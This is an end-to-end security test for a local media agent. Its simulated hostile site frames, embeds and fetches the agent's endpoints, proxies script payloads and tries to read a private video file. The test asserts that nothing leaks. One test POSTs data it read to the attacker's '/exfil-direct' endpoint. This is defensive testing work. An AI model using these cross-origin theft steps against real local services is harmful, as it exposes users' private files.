// A hostile web site in Debian's headless Chromium against the real agent: it frames, opens, embeds and fetches
// the agent's addresses in every way a page can, and has its own HTML, SVG and XHTML proxied through
// /preview-stream, to get script running under the agent's origin and read a file the user opened (mode 0600).
// No script of it may run there, and no byte of the file may reach the site.

import { chmodSync, mkdtempSync, readFileSync, rmSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startAttacker, type Attacker } from './support/attacker';
import { launchBrowser, type Browser } from './support/browser';
import { addNamespaceAddress, PROXY_VISIBLE_HOST } from './support/namespaceAddress';
import { startRelay, type Relay } from './support/relay';
import { ffmpeg } from './support/tools';

const AGENTS = ['http://127.0.0.1:4000', 'http://localhost:4000'];
const DOCUMENTS = ['/payload.html', '/payload-as-media', '/payload-listed', '/payload.svg', '/payload.xhtml'];

let work: string;
let secret: string;
/** The key that the window's page got for the opened file: a site cannot know it, but even with it gets nothing. */
let key: string;
let marker: string;
let relay: Relay;
let attacker: Attacker;
let browser: Browser;
/** Every answer of the agent that Chromium received, with its headers. */
const answers: { url: string; status: number; type: string; headers: Record<string, string> }[] = [];

beforeAll(async () => {
  addNamespaceAddress();
  work = mkdtempSync(path.join(os.tmpdir(), 'morvane-e2e-hostile-'));
  marker = `secret-${Math.random().toString(36).slice(2)}-${Date.now()}`;
  secret = path.join(work, 'private take.mp4');
  ffmpeg([
    '-f',
    'lavfi',
    '-i',
    'testsrc2=size=160x90:rate=25:duration=1',
    '-c:v',
    'libx264',
    '-pix_fmt',
    'yuv420p',
    '-metadata',
    `comment=${marker}`,
    secret,
  ]);
  chmodSync(secret, 0o600);
  expect(readFileSync(secret).includes(marker)).toBe(true);
  relay = await startRelay();
  // Opened as the window opens a file: from now on the agent serves it without the token, with the key.
  key = ((await relay.localVideoInfo(secret)) as unknown[])[4] as string;
  expect(key).toMatch(/^[0-9a-f]{64}$/);
  attacker = await startAttacker(PROXY_VISIBLE_HOST, secret, { '/own.mp4': readFileSync(secret) });
  browser = await launchBrowser();
  browser.context.on('response', (r) => {
    if (!AGENTS.some((a) => r.url().startsWith(a))) return;
    answers.push({ url: r.url(), status: r.status(), type: r.request().resourceType(), headers: r.headers() });
  });
});

afterAll(async () => {
  await browser?.close();
  await attacker?.close();
  await relay?.stop();
  if (work) rmSync(work, { recursive: true, force: true });
});

const stream = (agent: string, doc: string) => `${agent}/preview-stream?url=${encodeURIComponent(attacker.url + doc)}`;
const localFile = (agent: string) => `${agent}/local-preview?path=${encodeURIComponent(secret)}`;

/** The addresses of the agent that a site can point a frame, a window or a plugin at. */
function targets(): string[] {
  const list: string[] = [];
  for (const agent of AGENTS) {
    for (const doc of DOCUMENTS) list.push(stream(agent, doc));
    list.push(
      localFile(agent),
      `${agent}/yt-dash.mpd?url=${encodeURIComponent(attacker.url + '/payload.html')}`,
      `${agent}/local-proxy-status?path=${encodeURIComponent(secret)}`,
      `${agent}/yt-proxy-status?url=${encodeURIComponent(attacker.url + '/payload.html')}`,
      `${agent}/ping`,
      `${agent}/no-such-route`,
    );
  }
  return list;
}

async function attackPage(): Promise<Page> {
  const page = await browser.newPage();
  await page.goto(`${attacker.url}/attack.html`);
  return page;
}

/**
 * Puts an element of the kind pointing at the address into the site's page and waits until it loaded or failed
 * (elements that report neither are given up on after the deadline). A payload's requests are synchronous, so
 * whatever it did has reached the site by then.
 */
function embedIn(page: Page, kind: 'iframe' | 'object' | 'embed', address: string) {
  return page.evaluate(
    ({ kind, address }) =>
      new Promise<string>((resolve) => {
        const el = document.createElement(kind);
        if (el instanceof HTMLObjectElement) el.data = address;
        else (el as HTMLIFrameElement | HTMLEmbedElement).src = address;
        el.addEventListener('load', () => resolve('load'));
        el.addEventListener('error', () => resolve('error'));
        setTimeout(() => resolve('deadline'), 15_000);
        document.body.append(el);
      }),
    { kind, address },
  );
}

/** What reached the site from the test's start mark on: requests that carried the file, and origins a payload ran under. */
function outcome(since: number) {
  const arrivals = attacker.log.slice(since);
  return {
    leaked: arrivals.filter((a) => a.body.includes(marker) || a.url.includes(marker)).map((a) => a.url),
    ranOn: arrivals
      .filter((a) => a.url.startsWith('/ran?'))
      .map((a) => new URL(a.url, 'http://x').searchParams.get('origin')),
  };
}

describe('a hostile site against the agent', () => {
  it("runs its payload on its own origin: the site's record sees a script that ran", async () => {
    const page = await attackPage();
    const mark = attacker.log.length;
    expect(await embedIn(page, 'iframe', `${attacker.url}/payload.html`)).toBe('load');
    expect(outcome(mark).ranOn).toEqual([attacker.url]);
    await page.close();
  });

  it('frames the agent: nothing runs under its origin', async () => {
    const mark = attacker.log.length;
    const page = await attackPage();
    for (const address of targets()) await embedIn(page, 'iframe', address);
    expect(outcome(mark)).toEqual({ leaked: [], ranOn: [] });
    await page.close();
  });

  it('embeds the agent as objects and plugins: nothing runs under its origin', async () => {
    const mark = attacker.log.length;
    const page = await attackPage();
    for (const address of targets()) {
      await embedIn(page, 'object', address);
      await embedIn(page, 'embed', address);
    }
    expect(outcome(mark)).toEqual({ leaked: [], ranOn: [] });
    await page.close();
  });

  it('opens the agent in windows and navigates to it: nothing runs under its origin', async () => {
    const mark = attacker.log.length;
    const page = await attackPage();
    for (const address of AGENTS.flatMap((a) => DOCUMENTS.map((d) => stream(a, d)))) {
      const popup = browser.context.waitForEvent('page');
      await page.evaluate((u) => void window.open(u), address);
      const opened = await popup;
      await opened.waitForLoadState('load');
      await opened.close();
    }
    for (const address of [stream(AGENTS[0], '/payload.html'), stream(AGENTS[1], '/payload.svg')]) {
      const top = await attackPage();
      await top.evaluate((u) => void (location.href = u), address);
      await top.waitForURL(address);
      await top.close();
    }
    expect(outcome(mark)).toEqual({ leaked: [], ranOn: [] });
    await page.close();
  });

  it('fetches the opened file from its own origin: it reads nothing of it', async () => {
    const mark = attacker.log.length;
    const page = await attackPage();
    const read = await page.evaluate(
      async ({ addresses, site }) => {
        const got: string[] = [];
        for (const address of addresses) {
          for (const mode of ['cors', 'no-cors'] as const) {
            try {
              got.push(await (await fetch(address, { mode })).text());
            } catch {
              got.push('');
            }
          }
          got.push(
            await new Promise<string>((resolve) => {
              const x = new XMLHttpRequest();
              x.open('GET', address);
              x.overrideMimeType('text/plain; charset=x-user-defined');
              x.onload = () => resolve(x.responseText);
              x.onerror = () => resolve('');
              x.send();
            }),
          );
        }
        await fetch(`${site}/exfil-direct`, { method: 'POST', body: got.join('\n') });
        return got;
      },
      { addresses: AGENTS.map(localFile), site: attacker.url },
    );
    expect(read.filter((text) => text.includes(marker))).toEqual([]);
    expect(attacker.log.some((a) => a.url === '/exfil-direct')).toBe(true);
    expect(outcome(mark)).toEqual({ leaked: [], ranOn: [] });
    await page.close();
  });

  it("loads the opened file into its own media elements: learns neither its length nor its picture's size", async () => {
    const page = await attackPage();
    const wrong = key.replace(/.$/, (c) => (c === '0' ? '1' : '0'));
    const addresses = AGENTS.flatMap((agent) => [
      localFile(agent),
      `${localFile(agent)}&key=${wrong}`,
      `${localFile(agent)}&key=${key}`,
      `${localFile(agent)}&key=${key}&pcm_fix=1`,
    ]);
    const seen = await page.evaluate(
      async (list) => {
        const out: { address: string; cross: string; duration: number; width: number }[] = [];
        for (const address of list) {
          for (const cross of ['', 'anonymous']) {
            const v = document.createElement('video');
            v.muted = true;
            if (cross) v.crossOrigin = cross;
            const loaded = await new Promise<boolean>((resolve) => {
              v.addEventListener('loadedmetadata', () => resolve(true));
              v.addEventListener('error', () => resolve(false));
              setTimeout(() => resolve(false), 15_000);
              v.src = address;
            });
            out.push({ address, cross, duration: loaded ? v.duration : 0, width: loaded ? v.videoWidth : 0 });
            v.removeAttribute('src');
            v.load();
          }
        }
        return out;
      },
      [`${attacker.url}/own.mp4`, ...addresses],
    );
    // The same bytes from the site itself load and tell their size: what the page would learn.
    expect(seen.slice(0, 2).map((s) => [s.duration > 0, s.width])).toEqual([
      [true, 160],
      [true, 160],
    ]);
    expect(seen.slice(2).filter((s) => s.duration > 0 || s.width > 0)).toEqual([]);
    await page.close();
  });

  it('got every answer of the agent marked as no document, and no document load served', () => {
    expect(answers.length).toBeGreaterThan(0);
    for (const a of answers) {
      expect(a.headers['x-content-type-options'], a.url).toBe('nosniff');
      expect(a.headers['content-security-policy'], a.url).toBe("default-src 'none'; sandbox; frame-ancestors 'none'");
      if (a.type === 'document') expect(a.status, a.url).toBe(403);
    }
    // Over the whole run: the site never got the file, and its documents never ran anywhere but on the site itself.
    const all = outcome(0);
    expect(all.leaked).toEqual([]);
    expect(all.ranOn.every((o) => o === attacker.url)).toBe(true);
  });
});
